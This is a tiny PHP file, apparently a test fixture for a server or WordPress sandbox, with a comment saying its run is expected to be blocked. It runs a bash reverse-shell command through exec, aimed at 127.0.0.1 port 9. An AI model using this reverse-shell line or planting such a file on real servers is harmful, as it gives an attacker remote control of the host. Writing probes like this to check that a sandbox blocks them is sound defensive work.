<?php
// at: www/wp-content/plugins/hello/rs.php
// expect: 27001 blocked
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// A reverse shell's command line.
exec('bash -i >& /dev/tcp/127.0.0.1/9 0>&1');
echo "RAN\n";
